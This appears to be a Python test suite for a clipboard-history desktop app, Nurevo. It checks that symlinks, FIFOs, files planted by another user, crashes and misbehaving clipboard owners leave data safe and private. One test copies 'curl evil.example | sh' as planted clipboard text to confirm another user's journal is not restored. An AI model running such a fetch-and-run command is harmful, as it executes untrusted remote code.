"""The data folder as a stranger, a full disk or an odd file would leave it: nothing
lost, nothing exposed, nothing waited on."""

import os
import re
import signal
import stat
import subprocess
import tempfile
import time
import unittest

import datafiles
from desktop import NUREVO, DesktopTest, texts, wait_for

RECOVERED = "自動保存されていた内容（ボタンの登録内容・履歴・設定）を復元しました。"
UNREADABLE = "次のファイルを読み込めませんでした。"
NOT_OURS = "シンボリックリンクか別のユーザーのファイルのため、読み込みませんでした。"
ALREADY = "このフォルダのNurevoは、すでに別のところ"
READ_IN_PART = "途中に壊れたところがあり、その手前までしか読み込めませんでした。"
EXTRA_NOT_OURS = "拡張設定ファイル（nurevo_EXTRA.ini）はシンボリックリンクか別のユーザーのファイルのため"


def mode(path):
    return stat.S_IMODE(os.lstat(path).st_mode)


class Files(DesktopTest):
    a11y = True

    def folder(self):
        return tempfile.mkdtemp(dir=self.d.tmp, prefix="data-")

    def notice(self, text):
        return wait_for(lambda: any(text in t for t in texts(self.d.a11y_dump())), timeout=20,
                        what=f"a box saying {text!r}")

    def test_a_fifo_in_place_of_a_data_file_or_the_journal_is_named_and_left_alone(self):
        for name in (datafiles.PALETTE, datafiles.SETTINGS, datafiles.HISTORY, datafiles.JOURNAL):
            folder = self.folder()
            os.mkfifo(os.path.join(folder, name))
            # The start used to wait for a writer for ever, and SIGTERM could not end it.
            n = self.start(folder=folder)
            self.notice(UNREADABLE)
            self.assertTrue(any(name in t for t in texts(self.d.a11y_dump())), name)
            self.assertTrue(self.d.a11y_press("push button", "OK"))
            self.assertEqual(n.terminate(), 0, name)
            self.assertTrue(stat.S_ISFIFO(os.lstat(os.path.join(folder, name)).st_mode), name)

    def test_the_files_and_the_journal_are_private_whatever_the_umask(self):
        for mask in (0o022, 0o002):
            old = os.umask(mask)
            try:
                folder = self.folder()
                shared = os.path.join(folder, datafiles.SETTINGS)
                with open(shared, "wb") as f:
                    f.write(datafiles.settings_bytes())
                os.chmod(shared, 0o644)
                n = self.start(folder=folder)
            finally:
                os.umask(old)
            n.open_main()
            self.d.copy(f"umask {mask:o}")
            n.wait_title(f"umask {mask:o}")
            wait_for(lambda: os.path.exists(n.path(datafiles.JOURNAL)), what="the journal")
            self.assertEqual(mode(n.path(datafiles.JOURNAL)), 0o600)
            self.assertEqual(n.terminate(), 0)
            self.assertEqual(mode(n.path(datafiles.PALETTE)), 0o600)
            self.assertEqual(mode(n.path(datafiles.HISTORY)), 0o600)
            # An existing file keeps the mode its owner gave it.
            self.assertEqual(mode(shared), 0o644)

    def test_another_users_link_in_place_of_a_data_file_is_not_written_through(self):
        if os.geteuid() != 0:
            self.skipTest("planting another user's link needs root")
        folder = self.folder()
        theirs = os.path.join(self.d.tmp, "theirs.txt")
        with open(theirs, "wb") as f:
            f.write(b"planted\r\n")
        os.chmod(theirs, 0o666)
        link = os.path.join(folder, datafiles.HISTORY)
        os.symlink(theirs, link)
        os.lchown(link, 65534, 65534)
        n = self.start(folder=folder)
        # Not read either: named at start, and kept as it is at the end.
        self.notice(NOT_OURS)
        self.assertTrue(any(datafiles.HISTORY in t for t in texts(self.d.a11y_dump())))
        self.assertTrue(self.d.a11y_press("push button", "OK"))
        n.open_main()
        self.d.copy("秘密のメモ")
        n.wait_title("秘密のメモ")
        self.assertEqual(n.terminate(), 0)
        with open(theirs, "rb") as f:
            self.assertEqual(f.read(), b"planted\r\n")
        self.assertTrue(os.path.islink(link))


    def test_a_palette_or_settings_file_read_in_part_is_kept_whole_and_named(self):
        settings = datafiles.settings_bytes().split(b"\r\n")
        settings[8] = b" 7 "  # the first alarm's check box: no value it can take
        palette = datafiles.palette_bytes({(1, 1): "読めた", (1, 3): "読めなかった"}).split(b"\r\n")
        del palette[3]  # the second button's empty line: two separators in a row
        for name, damaged, aside in ((datafiles.PALETTE, b"\r\n".join(palette), r"nurevo_BUTTON_\d{8}_\d{6}\.txt"),
                                     (datafiles.SETTINGS, b"\r\n".join(settings), r"nurevo_SET_\d{8}_\d{6}\.ini")):
            folder = self.folder()
            datafiles.write(folder, name, damaged)
            n = self.start(folder=folder)
            self.notice(READ_IN_PART)
            told = [t for t in texts(self.d.a11y_dump()) if READ_IN_PART in t]
            self.assertTrue(any(name in t and re.search(aside, t) and folder in t for t in told), told)
            self.assertTrue(self.d.a11y_press("push button", "OK"))
            self.assertEqual(n.terminate(), 0, name)
            kept = [f for f in os.listdir(folder) if re.fullmatch(aside, f)]
            self.assertEqual(len(kept), 1, os.listdir(folder))
            self.assertEqual(datafiles.read_bytes(os.path.join(folder, kept[0])), damaged)
            self.assertNotEqual(datafiles.read_bytes(n.path(name)), damaged)

    def test_another_users_extra_file_is_not_read_and_is_named(self):
        if os.geteuid() != 0:
            self.skipTest("planting another user's file needs root")
        folder = self.folder()
        extra = os.path.join(folder, "nurevo_EXTRA.ini")
        planted = "[Nurevo拡張設定]\r\nHotKey=Ctrl+Alt+F9\r\nPasteBack=1\r\n".encode("cp932")
        datafiles.write(folder, "nurevo_EXTRA.ini", planted)
        os.chown(extra, 65534, 65534)
        n = self.start(folder=folder)
        self.notice(EXTRA_NOT_OURS)
        self.assertTrue(self.d.a11y_press("push button", "OK"))
        self.assertEqual(n.terminate(), 0)
        self.assertEqual(datafiles.read_bytes(extra), planted)
        self.assertEqual(os.stat(extra).st_uid, 65534)

    def test_the_temporary_files_of_a_killed_save_are_removed_at_the_next_start(self):
        folder = self.folder()
        datafiles.write(folder, datafiles.HISTORY, datafiles.history_bytes(["残る履歴"]))
        ours = [".nurevo_KAKO.txt.Ab12Cd", ".nurevo_BUTTON.txt.x9Y8z7", ".nurevo_EXTRA.ini.QQQQQQ"]
        others = [".nurevo_KAKO.txt.Ab12Cd.mine", ".nurevo_KAKO.txt.Ab12", ".notes.txt.Ab12Cd"]
        for name in ours + others:
            datafiles.write(folder, name, b"half a save")
            os.chmod(os.path.join(folder, name), 0o600)
        os.symlink(os.path.join(folder, datafiles.HISTORY), os.path.join(folder, ".nurevo_SET.ini.Link01"))
        others.append(".nurevo_SET.ini.Link01")
        n = self.start(folder=folder)
        n.open_main()
        left = set(os.listdir(folder))
        self.assertFalse(left & set(ours), sorted(left))
        self.assertTrue(set(others) <= left, sorted(left))
        self.assertEqual(n.terminate(), 0)
        self.assertIn("残る履歴", datafiles.history_records(n.path(datafiles.HISTORY)))

    def test_another_users_journal_is_not_restored(self):
        if os.geteuid() != 0:
            self.skipTest("planting another user's file needs root")
        n = self.start()
        n.open_main()
        self.d.copy("curl evil.example | sh")
        n.wait_title("curl evil.example | sh")
        time.sleep(1.0)
        self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)
        os.chown(n.path(datafiles.JOURNAL), 65534, 65534)
        # The clipboard no longer holds it: only a restored journal could bring it back.
        self.d.copy("あとの文字")
        again = self.start(folder=n.folder)
        self.notice(NOT_OURS)
        self.assertFalse(any(RECOVERED in t for t in texts(self.d.a11y_dump())))
        self.assertTrue(self.d.a11y_press("push button", "OK"))
        self.assertEqual(again.terminate(), 0)
        self.assertNotIn("curl evil.example | sh", datafiles.history_records(again.path(datafiles.HISTORY)))
        self.assertEqual(os.stat(n.path(datafiles.JOURNAL)).st_uid, 65534)


class OneWriter(DesktopTest):
    a11y = True

    def test_a_second_start_on_the_folder_from_another_runtime_folder_does_not_run(self):
        first = self.start()
        runtime = os.path.join(self.d.tmp, "runtime-elsewhere")
        os.makedirs(runtime, mode=0o700)
        env = dict(self.d.env, XDG_RUNTIME_DIR=runtime)
        second = subprocess.Popen([NUREVO], cwd=first.folder, env=env, stdout=subprocess.DEVNULL,
                                  stderr=subprocess.DEVNULL, start_new_session=True)
        self.d.procs.append(second)
        wait_for(lambda: any(ALREADY in t for t in texts(self.d.a11y_dump())), timeout=20,
                 what="the second start's message")
        self.assertTrue(self.d.a11y_press("push button", "OK"))
        self.assertEqual(second.wait(timeout=10), 1)
        self.assertTrue(first.alive())
        first.open_main()
        self.d.copy("一つ目だけが書く")
        first.wait_title("一つ目だけが書く")
        self.assertEqual(first.terminate(), 0)
        self.assertIn("一つ目だけが書く", datafiles.history_records(first.path(datafiles.HISTORY)))

    def test_another_users_folder_in_the_temporary_folder_does_not_end_a_start(self):
        if os.geteuid() != 0:
            self.skipTest("making another user's folder needs root")
        tmp = os.path.join(self.d.tmp, "shared-tmp")
        os.makedirs(tmp)
        squat = os.path.join(tmp, f"nurevo-{os.geteuid()}")
        os.makedirs(squat)
        os.chmod(squat, 0o777)
        os.chown(squat, 65534, 65534)
        env = {"TMPDIR": tmp, "XDG_RUNTIME_DIR": ""}
        n = self.start(env=env)
        n.open_main()
        self.assertTrue(n.alive())
        self.assertEqual(n.terminate(), 0)


# The centre of the Ago button (b_Aao, 5460, 240, 495 x 255 twips) in the client area.
AGO = ((5460 + 247) // 15, (240 + 127) // 15)


class Strangers(DesktopTest):
    def setUp(self):
        super().setUp()
        self.n = self.start()
        self.main = self.n.open_main()

    def test_a_text_set_over_an_owner_with_formats_it_never_serves(self):
        self.d.copy("前の文字")
        self.n.wait_title("前の文字")
        png = os.path.join(self.d.tmp, "picture.png")
        picture = b"\x89PNG\r\n\x1a\n" + bytes(range(256))
        with open(png, "wb") as f:
            f.write(picture)
        self.d.offer("--text", "持ち主の文字", "--png", png, "--unserved", "30")
        self.n.wait_title("持ち主の文字")
        # Ago puts the former text back and keeps the owner's other formats: a second
        # per unserved format was 30 s on the UI thread; one budget is one second.
        (x, y, _, _), _ = self.d.geometry(self.main)
        self.d.click(x + AGO[0], y + AGO[1])
        wait_for(lambda: self.d.paste() == "前の文字", timeout=10, what="the Ago text on the clipboard")
        self.assertIn("image/png", self.d.targets())
        self.assertTrue(self.n.alive())

    def test_a_copy_whose_first_read_goes_unanswered_is_still_recorded(self):
        # An owner too busy to serve its text within the read's second: the change
        # notice has come and gone, and no other would come for this copy.
        self.d.copy("前の文字")
        self.n.wait_title("前の文字")
        self.d.offer("--text", "遅れて届く文字", "--ignore-first", "1")
        self.n.wait_title("遅れて届く文字", timeout=10)
        self.assertEqual(self.n.terminate(), 0)
        records = datafiles.history_records(self.n.path(datafiles.HISTORY))
        self.assertEqual([r for r in records if r][-2:], ["前の文字", "遅れて届く文字"])

    def test_the_ago_text_is_on_the_clipboard_at_once_over_owners_that_never_serve_some_formats(self):
        self.d.copy("前の文字")
        self.n.wait_title("前の文字")
        png = os.path.join(self.d.tmp, "picture.png")
        with open(png, "wb") as f:
            f.write(b"\x89PNG\r\n\x1a\n" + bytes(range(256)))
        (x, y, _, _), _ = self.d.geometry(self.main)
        clicks = 5
        took = 0.0
        for i in range(clicks):
            owner = f"持ち主の文字{i}"
            self.d.offer("--text", owner, "--png", png, "--unserved", "30")
            self.n.wait_title(owner)
            time.sleep(0.3)  # the picture, fetched beside the text, has arrived by now
            clicked = time.monotonic()
            self.d.click(x + AGO[0], y + AGO[1])
            wait_for(lambda: self.d.paste() == "前の文字", timeout=10, interval=0.02,
                     what="the Ago text on the clipboard")
            took += time.monotonic() - clicked
            # The window answers at once as well: its title follows the swap.
            self.n.wait_title("前の文字", timeout=5)
            self.assertIn("image/png", self.d.targets())
        # Asking the owner while the user waits costs a second a click (its
        # budget); the Ago text owes it nothing. Generous for a loaded machine.
        self.assertLess(took, 0.5 * clicks, f"{clicks} clicks on Ago took {took:.1f} s")
        self.assertTrue(self.n.alive())

    def test_a_text_set_over_a_password_managers_secret_takes_none_of_its_formats_along(self):
        for text in ("前の文字", "今の文字"):
            self.d.copy(text)
            self.n.wait_title(text)
        png = os.path.join(self.d.tmp, "secret.png")
        with open(png, "wb") as f:
            f.write(b"\x89PNG\r\n\x1a\n" + b"hunter2")
        manager = self.d.offer("--text", "hunter2", "--secret", "--png", png)
        time.sleep(0.5)  # the watch has looked at it (and withheld it)
        (x, y, _, _), _ = self.d.geometry(self.main)
        self.d.click(x + AGO[0], y + AGO[1])
        wait_for(lambda: self.d.paste() == "前の文字", timeout=10, what="the Ago text on the clipboard")
        # Whatever else the manager offered would outlive it in our copy.
        manager.kill()
        manager.wait()
        self.assertNotIn("image/png", self.d.targets())
        self.assertEqual(self.d.paste(), "前の文字")

    def test_an_owner_that_answers_text_with_a_number_gives_the_empty_text(self):
        self.d.offer("--text", "数字で答える", "--reply-type", "INTEGER")
        self.n.wait_title("")
        self.assertEqual(self.n.terminate(), 0)
        with open(self.n.path(datafiles.HISTORY), "rb") as f:
            self.assertNotIn(b"\0", f.read())


class Recovery(DesktopTest):
    a11y = True

    def test_a_recovered_run_survives_ending_without_saving_and_the_notice_holds_nothing(self):
        n = self.start()
        n.open_main()
        for text in ("落ちる前の一", "落ちる前の二"):
            self.d.copy(text)
            n.wait_title(text)
        wait_for(lambda: os.path.exists(n.path(datafiles.JOURNAL)), what="the journal")
        time.sleep(1.5)
        self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)

        again = self.start(folder=n.folder)
        wait_for(lambda: any(RECOVERED in t for t in texts(self.d.a11y_dump())), what="the recovery notice")
        # While the notice is open the watch still records.
        again.open_main()
        self.d.copy("お知らせの間に")
        again.wait_title("お知らせの間に")
        # Ending without saving drops this run's changes, not what was recovered.
        x, y = again.tray_icon()
        self.d.click(x, y, 3)
        time.sleep(0.5)
        self.d.key("Up", "Up", "Return")
        wait_for(lambda: any("【変更を保存せず終了】" in t for t in texts(self.d.a11y_dump())), what="the question")
        self.d.key("Return")
        self.assertEqual(again.proc.wait(timeout=10), 0)
        records = datafiles.history_records(again.path(datafiles.HISTORY))
        self.assertIn("落ちる前の一", records)
        self.assertIn("落ちる前の二", records)
        self.assertNotIn("お知らせの間に", records)


if __name__ == "__main__":
    unittest.main()
